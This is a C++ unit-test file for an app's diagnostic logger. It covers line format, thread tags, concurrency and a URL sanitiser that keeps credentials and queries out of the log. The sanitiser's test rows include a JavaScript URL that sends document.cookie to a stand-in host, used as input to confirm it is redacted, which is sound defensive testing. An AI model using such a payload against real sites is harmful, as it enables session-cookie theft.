#include "shared/DiagnosticLog.h"

#include <juce_events/juce_events.h>

#include <gtest/gtest.h>

#include <regex>
#include <thread>

#ifndef KESTRUNE_LOG_PLUGIN
 #define KESTRUNE_LOG_PLUGIN 0
#endif

namespace
{
// Each test gets its own home folder and a clean environment.
class LogTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        home = juce::File::createTempFile ("loghome");
        home.createDirectory();
        savedHome = juce::String::fromUTF8 (std::getenv ("HOME"));
        setenv ("HOME", home.getFullPathName().toRawUTF8(), 1);
        unsetenv ("KESTRUNE_MASTER_LOG");
    }

    void TearDown() override
    {
        setenv ("HOME", savedHome.toRawUTF8(), 1);
        unsetenv ("KESTRUNE_MASTER_LOG");
        home.deleteRecursively();
    }

    juce::File defaultLog() const
    {
        return home.getChildFile (KESTRUNE_LOG_PLUGIN ? "Library/Logs/Kestrune/spike.log"
                                                      : "Library/Logs/Kestrune/master.log");
    }

    static std::string read (const juce::File& f)
    {
        juce::MemoryBlock mb;
        f.loadFileAsData (mb);
        return mb.toString().toStdString();
    }

    juce::File home;
    juce::String savedHome;
};

const std::regex stamped (R"(\d{4}-\d\d-\d\d \d\d:\d\d:\d\d \[(ui|bg)\] )");

TEST_F (LogTest, LineFormatAndLineEndings)
{
    struct Case { const char* text; const char* expectedTail; };
    const Case cases[] = {
        { "plain words",        "plain words\r\n" },
        { "",                   "\r\n" },
        { "first\nsecond",      "first\r\nsecond\r\n" },
        { "first\r\nsecond",    "first\r\nsecond\r\n" },
        { "lone\rreturn",       "lone\rreturn\r\n" },
    };

    for (const auto& c : cases)
    {
        defaultLog().deleteFile();
        kestrune::logLine (c.text);
        const auto bytes = read (defaultLog());
        std::smatch m;
        ASSERT_TRUE (std::regex_search (bytes, m, stamped)) << bytes;
        EXPECT_EQ (m.position (0), 0);
        EXPECT_EQ (m[1].str(), "bg");
        EXPECT_EQ (bytes.substr ((size_t) m.length (0)), c.expectedTail) << "text: " << c.text;
    }
}

TEST_F (LogTest, AppendsAndRecreatesAMissingFolder)
{
    kestrune::logLine ("one");
    defaultLog().getParentDirectory().deleteRecursively();
    kestrune::logLine ("two");
    kestrune::logLine ("three");
    const auto bytes = read (defaultLog());
    EXPECT_EQ (bytes.find ("one"), std::string::npos);
    EXPECT_NE (bytes.find ("two\r\n"), std::string::npos);
    EXPECT_NE (bytes.find ("three\r\n"), std::string::npos);
}

TEST_F (LogTest, EnvironmentOverride)
{
    const auto custom = home.getChildFile ("deep/er/custom.log");

    setenv ("KESTRUNE_MASTER_LOG", custom.getFullPathName().toRawUTF8(), 1);
    kestrune::logLine ("with override");
    setenv ("KESTRUNE_MASTER_LOG", "", 1);
    kestrune::logLine ("with empty override");
    unsetenv ("KESTRUNE_MASTER_LOG");
    kestrune::logLine ("without override");

    const auto atDefault = read (defaultLog());
    EXPECT_NE (atDefault.find ("with empty override"), std::string::npos);
    EXPECT_NE (atDefault.find ("without override"), std::string::npos);

    if (KESTRUNE_LOG_PLUGIN)
    {
        // The plug-in never reads the variable.
        EXPECT_FALSE (custom.exists());
        EXPECT_NE (atDefault.find ("with override"), std::string::npos);
    }
    else
    {
        EXPECT_EQ (read (custom).find ("with override") != std::string::npos, true);
        EXPECT_EQ (atDefault.find ("with override\r\n"), std::string::npos);
    }
}

TEST_F (LogTest, UnwritableFileLosesTheLineQuietly)
{
    // A folder where the file should be: opening fails, nothing throws.
    defaultLog().createDirectory();
    EXPECT_NO_THROW (kestrune::logLine ("lost"));
    EXPECT_TRUE (defaultLog().isDirectory());
}

TEST_F (LogTest, TagsFollowTheMessageThread)
{
    kestrune::logLine ("before");
    {
        juce::MessageManager::getInstance();   // this thread becomes the message thread
        kestrune::logLine ("on message thread");
        std::thread ([] { kestrune::logLine ("on worker"); }).join();
        juce::MessageManager::deleteInstance();
    }
    kestrune::logLine ("after");

    const auto bytes = read (defaultLog());
    EXPECT_NE (bytes.find ("[bg] before\r\n"), std::string::npos);
    EXPECT_NE (bytes.find ("[ui] on message thread\r\n"), std::string::npos);
    EXPECT_NE (bytes.find ("[bg] on worker\r\n"), std::string::npos);
    EXPECT_NE (bytes.find ("[bg] after\r\n"), std::string::npos);
}

TEST_F (LogTest, ConcurrentWritersLeaveWholeLines)
{
    constexpr int threads = 8, perThread = 100;
    std::vector<std::thread> pool;
    for (int t = 0; t < threads; ++t)
        pool.emplace_back ([t]
        {
            for (int i = 0; i < perThread; ++i)
                kestrune::logLine ("writer " + juce::String (t) + " line " + juce::String (i) + " " + juce::String::repeatedString ("x", 300));
        });
    for (auto& th : pool)
        th.join();

    juce::StringArray lines;
    lines.addTokens (juce::String (read (defaultLog())), "\n", "");
    lines.removeEmptyStrings();
    ASSERT_EQ (lines.size(), threads * perThread);
    const std::regex whole (R"(^\d{4}-\d\d-\d\d \d\d:\d\d:\d\d \[bg\] writer \d line \d+ x{300}\r$)");
    for (const auto& l : lines)
        ASSERT_TRUE (std::regex_match (l.toStdString(), whole)) << l;
}
// Where a browser view was sent names no user, password, query or person's
// address: a page that follows a link with them in it leaves none in the log.
TEST (NavigationForLog, NamesNoUserPasswordQueryOrPersonsAddress)
{
    struct Row { const char* url; const char* named; };
    const Row rows[] {
        { "https://example.com/help", "https://example.com:443/help" },
        { "HTTP://User:Secret@Example.org:8080/a?token=T#f", "http://example.org:8080/a" },
        { "https://u:p/w@host/x?q=1", "https://host:443/x" },
        { "file:///etc/hosts", "file:///etc/hosts" },
        { "mailto:ada@example.com", "mailto:" },
        { "javascript:alert(document.cookie)", "javascript:" },
        { "user:secret@host/master", "user:" },
        // The scheme ends at the first ':': a "://" further on is part of
        // what follows it, a mail, a document or a script.
        { "mailto:ada@example.com?body=see https://x.example", "mailto:" },
        { "MAILTO:ada@example.com?body=http://x", "mailto:" },
        { "data:text/html,<p>Ada's notes</p><a href=http://x.example/>", "data:" },
        { "javascript:fetch('https://x.example/?c='+document.cookie)", "javascript:" },
        { "about:blank?from=http://x", "about:" },
        // No scheme before the first ':': named as an address without one.
        { "host/page?next=https://x.example/", "host/page" },
        { "", "" },
    };
    for (const auto& row : rows)
        EXPECT_EQ (kestrune::navigationForLog (row.url), row.named) << row.url;
}
} // namespace
